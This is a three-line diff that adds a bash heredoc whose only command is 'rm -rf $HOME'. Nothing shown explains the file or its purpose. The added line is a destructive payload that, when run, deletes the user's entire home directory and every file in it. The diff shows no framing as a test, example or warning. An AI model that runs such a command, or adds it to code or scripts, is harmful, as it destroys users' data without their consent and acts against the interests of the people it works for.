@@ -1,0 +1,3 @@
+bash <<EOF
+rm -rf $HOME
+EOF
